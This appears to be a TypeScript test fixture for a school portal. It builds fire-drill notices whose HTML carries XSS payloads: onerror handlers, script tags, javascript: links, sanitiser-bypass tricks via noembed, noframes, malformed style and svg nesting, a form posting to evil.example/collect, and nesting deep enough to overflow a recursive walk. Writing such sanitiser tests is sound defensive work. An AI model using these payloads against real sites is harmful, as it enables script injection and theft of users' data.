import type { CircularItem, Kids, PostItem } from './posts';

/*
 * Records as a careless or hostile editor could save them: script in every disguise, a page
 * that dials or posts by itself, and nesting deep enough to overflow a recursive walk. The app
 * shows their words and runs none of it; the journeys check that in the browser.
 */

/** What every attack sets if it ever runs. */
export const ATTACK_MARK = '__portalScriptRan';

const run = `window.${ATTACK_MARK}=1`;
const deep = (tag: string, depth: number, text: string) =>
  `${`<${tag}>`.repeat(depth)}${text}${`</${tag}>`.repeat(depth)}`;

export const HOSTILE_CIRCULAR_TITLE = 'Fire Drill: Timings by Block';
export const HOSTILE_CIRCULAR_TEXT = 'Block A assembles at 10:00 am';

/** A table (so the 400-high page shows it) carrying every known way out of the sanitiser. */
export const hostileCircular = (kid: Kids): CircularItem => ({
  t: HOSTILE_CIRCULAR_TITLE,
  c:
    `<table border="1"><tr><td>${HOSTILE_CIRCULAR_TEXT}<img src=x onerror="${run}"></td></tr></table>` +
    `<meta http-equiv="refresh" content="0;url=tel:+919999999999">` +
    `<noembed><img title="</noembed><img src=x onerror=${run}>"></noembed>` +
    `<noframes><img title="</noframes><img src=x onerror=${run}>"></noframes>` +
    `<style></sty</stylele><img src=x onerror=${run}></style>` +
    `<form action="https://evil.example/collect" method="post"><button>Confirm</button></form>` +
    `<a href="javascript:${run}">Acknowledge</a><script>${run}</script>` +
    deep('div', 1500, 'End of drill notice') +
    // Left open, as a broken editor would: everything after it is lost with it.
    `<svg></p><style><a id="</style><img src=1 onerror=${run}>">`,
  stu: kid(0).id,
  att: [],
});

export const HOSTILE_NEWS_SUBTITLE = 'Drill <b>report</b> from the safety desk';
export const HOSTILE_NEWS_TEXT = 'All blocks cleared in four minutes';

/** Drawn by the app's own views: deep nesting, and markup that would run in a browser. */
export const hostileNews = (kid: Kids): PostItem => ({
  t: 'Fire Drill Report',
  st: HOSTILE_NEWS_SUBTITLE,
  c:
    `<p>${HOSTILE_NEWS_TEXT}.</p><img src=x onerror="${run}"><script>${run}</script>` +
    `<a href="javascript:${run}">Read the checklist</a>` +
    deep('div', 1500, 'Nested to the end') +
    deep('b', 3000, 'Bold to the end'),
  stu: kid(0).id,
  att: [],
});
